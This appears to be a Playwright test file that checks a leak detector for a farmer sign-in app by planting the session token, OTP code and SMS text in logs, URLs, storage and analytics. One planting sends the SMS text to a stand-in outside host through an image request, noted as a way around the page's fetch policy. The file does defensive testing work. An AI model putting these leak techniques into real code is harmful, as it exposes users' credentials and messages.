import type { APIRequestContext, Page } from '@playwright/test';
import { useStoredPrefs } from './support/appState';
import { freshMobileNumber, newestOtp, newestSms, registerFarmer } from './support/backend';
import {
  buildWith,
  DIAGNOSTIC_SETTINGS,
  fakeFirebaseServices,
  FIREBASE_SETTINGS,
  removeBuild,
  serveBuild,
} from './support/variantBuild';
import { expect, expectNoSecretsInConsole, test } from './support/fixtures';
import { SecretsWatch, storedToken } from './support/secretsWatch';

const OUTSIDE = 'https://analytics.example.net/collect';

/** Each place a leak can hide, planted in the page with the token, the code or the SMS text. */
const plantings: {
  where: string;
  secret: 'token' | 'code' | 'sms';
  plant: (page: Page, secret: string) => Promise<unknown>;
}[] = [
  {
    where: 'console log',
    secret: 'code',
    plant: (page, code) => page.evaluate((text) => console.log(`OtpModel:::: ${text}`), code),
  },
  {
    where: 'request URL',
    secret: 'code',
    plant: (page, code) => page.evaluate((text) => fetch(`/api/verify-otp?otp=${text}`), code),
  },
  {
    where: 'request URL',
    secret: 'token',
    plant: (page, token) =>
      page.evaluate((text) => fetch(`/assets/x.png?t=${encodeURIComponent(text)}`), token),
  },
  {
    where: 'request to another host',
    secret: 'sms',
    // The policy lets the page fetch only its own service, but pictures come from anywhere.
    plant: (page, sms) =>
      page.evaluate(
        ([url, text]) => {
          new Image().src = `${url ?? ''}?m=${encodeURIComponent(text ?? '')}`;
        },
        [OUTSIDE, sms],
      ),
  },
  {
    where: 'analytics call',
    secret: 'token',
    plant: (page, token) =>
      page.evaluate((text) => {
        const holder = window as { dataLayer?: unknown[] };
        holder.dataLayer ??= [];
        holder.dataLayer.push(['event', 'Profile_Saved', { who: text }]);
      }, token),
  },
  {
    where: 'cookie',
    secret: 'token',
    plant: (page, token) => page.evaluate((text) => (document.cookie = `session=${text}`), token),
  },
  {
    where: 'localStorage',
    secret: 'token',
    plant: (page, token) =>
      page.evaluate((text) => localStorage.setItem('Agrovexa.backup', JSON.stringify(text)), token),
  },
  {
    where: 'sessionStorage',
    secret: 'code',
    plant: (page, code) => page.evaluate((text) => sessionStorage.setItem('otp', text), code),
  },
  {
    where: 'IndexedDB',
    secret: 'sms',
    plant: (page, sms) =>
      page.evaluate(
        (text) =>
          new Promise<void>((resolve, reject) => {
            const opening = indexedDB.open('inbox', 1);
            opening.onupgradeneeded = () => opening.result.createObjectStore('messages');
            opening.onerror = () => reject(opening.error ?? new Error('IndexedDB'));
            opening.onsuccess = () => {
              const writing = opening.result.transaction('messages', 'readwrite');
              writing.objectStore('messages').put(text, 1);
              writing.oncomplete = () => resolve();
            };
          }),
        sms,
      ),
  },
  {
    where: 'Cache Storage',
    secret: 'token',
    plant: (page, token) =>
      page.evaluate(async (text) => {
        const cache = await caches.open('replies');
        await cache.put('/api/profile', new Response(JSON.stringify({ api_token: text })));
      }, token),
  },
];

/** A new farmer signs in through the app with the code of the SMS; returns the number and code. */
async function signInThroughTheApp(
  page: Page,
  request: APIRequestContext,
): Promise<{ phone: string; code: string }> {
  const phone = freshMobileNumber();
  await registerFarmer(request, phone);
  await useStoredPrefs(page, { seen: true, isView: true, selectedLanguage: 'en' });
  await page.goto('/');
  await page.getByRole('textbox', { name: 'Mobile number' }).fill(phone);
  await page.getByRole('button', { name: 'Send OTP' }).click();
  const code = await newestOtp(request, phone);
  await page.getByRole('textbox', { name: 'OTP Verification' }).fill(code);
  await page.getByRole('button', { name: 'Submit' }).click();
  await expect(page.getByRole('button', { name: 'Menu' })).toBeVisible();
  return { phone, code };
}

test.describe('the check itself', () => {
  // Every journey runs the secrets check of the fixtures; this one checks that check, so it
  // plants the leaks itself and looks for them with its own watch.
  test.use({ secretsCheck: false });

  test('the secrets check finds nothing in a sign-in, and each leak planted after it', async ({
    page,
    context,
    request,
    baseURL,
    consoleLines,
  }) => {
    const origin = baseURL ?? '';
    const watch = new SecretsWatch(context, origin);
    await page.route(`${OUTSIDE}*`, (route) => route.fulfill({ status: 204 }));

    const { phone, code } = await signInThroughTheApp(page, request);

    // The watch learned the journey's secrets from what it did.
    const token = (await storedToken(context, origin)) ?? '';
    const sms = await newestSms(request, phone);
    const secrets = await watch.secrets(request, null);
    expect(secrets.long).toEqual(expect.arrayContaining([token, sms]));
    expect(secrets.codes).toContain(code);
    expect((await watch.leaks(page, context, secrets, consoleLines)).leaks).toEqual([]);
    expect(watch.productionConsoleLeaks(consoleLines)).toEqual([]);

    const values = { token, code, sms };
    for (const planting of plantings) await planting.plant(page, values[planting.secret]);
    await expect.poll(() => consoleLines.some((line) => line.type === 'log')).toBe(true);

    const { leaks } = await watch.leaks(page, context, secrets, consoleLines);
    const found = plantings.map((planting) =>
      leaks.some(
        (leak) => leak.where.startsWith(planting.where) && leak.secret === values[planting.secret],
      ),
    );
    console.log(`planted leaks found: ${found.filter(Boolean).length} of ${plantings.length}`);
    expect(found).toEqual(plantings.map(() => true));
    // A reply of the service in Cache Storage is a leak of its own.
    expect(leaks).toContainEqual(expect.objectContaining({ secret: 'a reply of the service' }));

    // In a production build any diagnostic line is one too many, and no error line names the farmer.
    await page.evaluate((number) => console.error(`Sign-in failed for ${number}`), phone);
    await expect.poll(() => consoleLines.some((line) => line.type === 'error')).toBe(true);
    expect(watch.productionConsoleLeaks(consoleLines).map((leak) => leak.text)).toEqual([
      `OtpModel:::: ${code}`,
      `Sign-in failed for ${phone}`,
    ]);
  });
});

test.describe('with Firebase configured', () => {
  // The service worker would answer from the test build's cache.
  test.use({ serviceWorkers: 'block' });

  let buildDir = '';
  test.beforeAll(() => {
    buildDir = buildWith(FIREBASE_SETTINGS, 'firebase');
  });
  test.afterAll(() => removeBuild(buildDir));

  test('the analytics reports of a sign-in and a tap on a category carry no secret', async ({
    page,
    context,
    request,
    baseURL,
  }) => {
    await serveBuild(context, new URL(baseURL ?? '').origin, buildDir);
    await fakeFirebaseServices(context);

    await signInThroughTheApp(page, request);
    await page.getByRole('button', { name: 'Crop Production' }).click();
    await expect(page.getByRole('heading', { level: 1, name: 'Crop production' })).toBeVisible();

    // The reports reached analytics (the fixture's check then looks through every one of them).
    const reported = () =>
      page.evaluate(() =>
        ((window as { dataLayer?: ArrayLike<unknown>[] }).dataLayer ?? [])
          .map((entry) => Array.from(entry))
          .filter((entry) => entry[0] === 'event')
          .map((entry) => String(entry[1])),
      );
    await expect
      .poll(reported)
      .toEqual(expect.arrayContaining(['screen_view', 'Otp_Screen', 'Category_Clicked']));
  });
});

test.describe('with the diagnostic lines on', () => {
  test.use({ serviceWorkers: 'block', diagnosticBuild: true });

  let buildDir = '';
  test.beforeAll(() => {
    buildDir = buildWith(DIAGNOSTIC_SETTINGS, 'diagnostic');
  });
  test.afterAll(() => removeBuild(buildDir));

  test('the console shows requests and replies with the token, the code and the SMS masked', async ({
    page,
    context,
    request,
    baseURL,
    consoleLines,
  }) => {
    const origin = baseURL ?? '';
    await serveBuild(context, new URL(origin).origin, buildDir);

    const { phone, code } = await signInThroughTheApp(page, request);
    await page.getByRole('button', { name: 'Menu' }).click();
    await page.getByRole('dialog').getByRole('button', { name: 'Profile' }).click();
    await expect(page.getByRole('textbox', { name: 'Name', exact: true })).toHaveValue('Mohan Lal');

    // The lines are there (the fixture's check looks through each of them too) and mask every secret.
    const logged = consoleLines.filter((line) => line.type === 'log').map((line) => line.text);
    expect(logged.filter((text) => /api_token|"otp"|otp=/i.test(text)).length).toBeGreaterThan(2);
    expect(logged.some((text) => text.includes(phone))).toBe(true);
    const token = (await storedToken(context, origin)) ?? '';
    expect(token).not.toBe('');
    expectNoSecretsInConsole(consoleLines, [token, code, await newestSms(request, phone)]);
  });
});
